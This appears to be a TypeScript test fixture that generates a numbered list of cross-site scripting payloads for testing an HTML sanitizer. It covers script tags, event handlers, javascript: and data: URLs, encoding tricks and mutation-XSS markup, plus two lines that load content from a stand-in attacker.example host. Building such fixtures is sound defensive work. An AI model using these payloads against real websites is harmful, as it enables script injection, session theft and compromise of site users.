// Markup that tries to run code when a page draws it. `%X%` stands for a call that reports the
// payload's number to the test (`__pwn(N)`), `%U%` for a javascript: address of that call.

const vectors = [
  '<script>%X%</script>',
  '<SCRIPT SRC="data:text/javascript,%X%"></SCRIPT>',
  '<script src="//attacker.example/x.js"></script>',
  '<img src=x onerror="%X%">',
  '<IMG SRC=x ONERROR=%X%>',
  '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="%X%">',
  '<img srcset="x" onerror="%X%">',
  '<img src=x onerror="&#95;&#95;pwn(N)">',
  '<svg onload="%X%"></svg>',
  '<svg><script>%X%</script></svg>',
  '<svg><animate onbegin="%X%" attributeName="x" dur="1s"></animate></svg>',
  '<svg><set onbegin="%X%" attributeName="x" to="1"></set></svg>',
  '<svg><a xlink:href="%U%"><text x="20" y="20">tap</text></a></svg>',
  '<svg><foreignObject><img src=x onerror="%X%"></foreignObject></svg>',
  '<svg><use href="data:image/svg+xml,&lt;svg id=\'a\' xmlns=\'http://www.w3.org/2000/svg\'&gt;&lt;image href=\'x\' onerror=\'%X%\'/&gt;&lt;/svg&gt;#a"></use></svg>',
  '<body onload="%X%">',
  '<frameset onload="%X%"></frameset>',
  '<iframe src="%U%"></iframe>',
  '<iframe srcdoc="<script>parent.%X%</script>"></iframe>',
  '<iframe src="data:text/html,<script>parent.%X%</script>"></iframe>',
  '<iframe src="https://attacker.example/"></iframe>',
  '<frame src="%U%">',
  '<a href="%U%">link</a>',
  '<a href="JaVaScRiPt:%X%">link</a>',
  '<a href="&#106;avascript:%X%">link</a>',
  '<a href=" &#x09;javascript:%X%">link</a>',
  '<a href="javascript&colon;%X%">link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd24oMSk8L3NjcmlwdD4=">link</a>',
  '<a href="vbscript:%X%">link</a>',
  '<a href="#" onclick="%X%">link</a>',
  '<object data="%U%"></object>',
  '<object data="data:text/html,<script>%X%</script>"></object>',
  '<embed src="%U%">',
  '<embed src="data:image/svg+xml,<svg onload=%X%>">',
  '<form action="%U%"><button>go</button></form>',
  '<form><button formaction="%U%">go</button></form>',
  '<input autofocus onfocus="%X%">',
  '<select autofocus onfocus="%X%"></select>',
  '<textarea autofocus onfocus="%X%"></textarea>',
  '<keygen autofocus onfocus="%X%">',
  '<isindex action="%U%" type="image">',
  '<details open ontoggle="%X%"><summary>s</summary></details>',
  '<marquee onstart="%X%">m</marquee>',
  '<video><source onerror="%X%"></video>',
  '<video src=x onerror="%X%"></video>',
  '<audio src=x onerror="%X%"></audio>',
  '<div style="background:url(%U%)">d</div>',
  '<div style="width:expression(%X%)">d</div>',
  '<style>@import "%U%";</style>',
  '<style>*{background:url("%U%")}</style>',
  '<meta http-equiv="refresh" content="0;url=%U%">',
  '<base href="%U%//"><a href="/x">rel</a>',
  '<link rel="import" href="data:text/html,<script>%X%</script>">',
  '<table background="%U%"><tr><td>t</td></tr></table>',
  '<math><mtext><table><mglyph><style><img src=x onerror="%X%">',
  '<math href="%U%">m</math>',
  '<noscript><p title="</noscript><img src=x onerror=%X%>">',
  '<template><img src=x onerror="%X%"></template>',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=%X% src>">',
  '<svg></p><style><a id="</style><img src=1 onerror=%X%>">',
  '<img src=x onerror=%X%//',
  '<<img src=x onerror=%X%>>',
  '<img """><script>%X%</script>">',
  '<scr<script>ipt>%X%</scr</script>ipt>',
  '<div onmouseover="%X%" style="position:fixed;inset:0">cover</div>',
  '<p onclick="%X%">tap</p>',
  '<xss id="x" tabindex="1" onfocusin="%X%"></xss>',
  '<b onpointerenter="%X%">b</b>',
  '<div data-x="1" onanimationstart="%X%" style="animation:spin 1s">a</div>',
  '"><img src=x onerror=%X%>',
  '</div></ion-card><img src=x onerror=%X%>',
  '<!--><img src=x onerror=%X%>-->',
  '<![CDATA[><img src=x onerror=%X%>]]>',
  '<?xml-stylesheet href="%U%"?><b>x</b>',
];

/** Each vector alone, nested in formatting, and behind broken markup. */
const wrappers = [
  (v: string) => v,
  (v: string) => `<div><p><b>Nested <i>${v}</i></b></p></div>`,
  (v: string) => `<p class="x" <i>broken ${v}<ul><li>`,
];

/**
 * One payload with its placeholders already filled in. Where a vector has a placeholder, the call
 * put there carries this payload's id, so a reported number leads back to the markup that ran.
 */
export interface HostilePayload {
  /**
   * Counts from 1 and is unique in the list, but it is only a position: adding or moving a vector
   * renumbers those after it, in each wrapper's run.
   */
  id: number;
  /**
   * A vector with no placeholder, such as the third, which loads an outside script, keeps its own
   * text, so only the id field tells its number.
   */
  markup: string;
}

/**
 * The wrappers are the outer loop: first the vectors alone, then all of them nested, then all
 * behind broken markup. With n vectors, the k-th one gets the ids k, n + k and 2n + k. flatMap
 * joins the runs into one array before the numbering, so the index carries on from one wrapper to
 * the next instead of starting again.
 */
export const HOSTILE_MARKUP: HostilePayload[] = wrappers.flatMap((wrap) => vectors.map(wrap)).map((template, index) => {
  const id = index + 1;
  const call = `__pwn(${id})`;
  // For id 8, %X% would become __pwn(8) and %U% would become javascript:__pwn(8). The eighth
  // vector has neither: it spells the underscores as character references, so the finished call
  // cannot be dropped in and only its (N) turns into (8).
  return { id, markup: template.replaceAll('%U%', `javascript:${call}`).replaceAll('%X%', call).replaceAll('(N)', `(${id})`) };
});
